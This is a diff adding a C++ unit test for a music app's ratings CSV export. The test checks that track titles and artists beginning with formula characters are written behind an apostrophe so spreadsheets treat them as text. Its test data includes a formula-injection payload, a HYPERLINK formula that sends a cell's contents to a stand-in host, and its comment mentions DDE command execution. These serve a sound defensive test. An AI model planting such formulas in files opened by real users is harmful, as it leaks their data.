@@ -519,3 +519,33 @@ TEST(RatingsCsv, ASemicolonSeparatedSheetImportsItsRecords) {
     EXPECT_EQ(s.rating(c), 4);
     EXPECT_EQ(s.rating(b), 3);
 }
+
+// Titles and artists come from the files' tags. A spreadsheet that opens the export runs a
+// cell beginning with "=", "+", "-" or "@" as a formula (a link that sends the sheet away, a
+// command through DDE): such a name is written behind an apostrophe, as spreadsheets show
+// text. The path and the rating, which the import reads back, stay as they are.
+TEST(RatingsCsv, ExportedNamesAreNoFormulasOfASpreadsheet) {
+    CsvStore s;
+    const std::string a = s.file("a.mp3"), b = s.file("b.mp3"), c = s.file("c.mp3"), d = s.file("d.mp3");
+    add_track(*s.db, a, 4, 5, ", title, artist", ", '=HYPERLINK(\"http://x.invalid/?\"&A1,\"Play\")', '@SUM(A1)'");
+    add_track(*s.db, b, 3, 4, ", title, artist", ", '+44', '-M-'");
+    add_track(*s.db, c, 2, 3, ", title, artist", ", char(9) || 'Tabbed', char(13) || 'Return'");
+    add_track(*s.db, d, 1, 2, ", title, artist", ", 'Song = Love', 'Jay-Z'");
+    auto csv = s.dir / "out.csv";
+    ASSERT_EQ(mavelin::test::invoke(s.app, "export_ratings_csv", json{{"csvPath", csv.string()}}).value(), 4);
+    EXPECT_EQ(mavelin::test::read_file(csv),
+              "path,rating,title,artist\n"
+              "\"" + a + "\",5,\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"Play\"\")\",\"'@SUM(A1)\"\n"
+              "\"" + b + "\",4,\"'+44\",\"'-M-\"\n"
+              "\"" + c + "\",3,\"'\tTabbed\",\"'\rReturn\"\n"
+              "\"" + d + "\",2,\"Song = Love\",\"Jay-Z\"\n");
+
+    exec(*s.db, "UPDATE track_stats SET rating = 0");
+    auto r = s.import(csv);
+    EXPECT_EQ(r["imported"], 4);
+    EXPECT_EQ(r["errors"], json::array());
+    EXPECT_EQ(s.rating(a), 5);
+    EXPECT_EQ(s.rating(b), 4);
+    EXPECT_EQ(s.rating(c), 3);
+    EXPECT_EQ(s.rating(d), 2);
+}
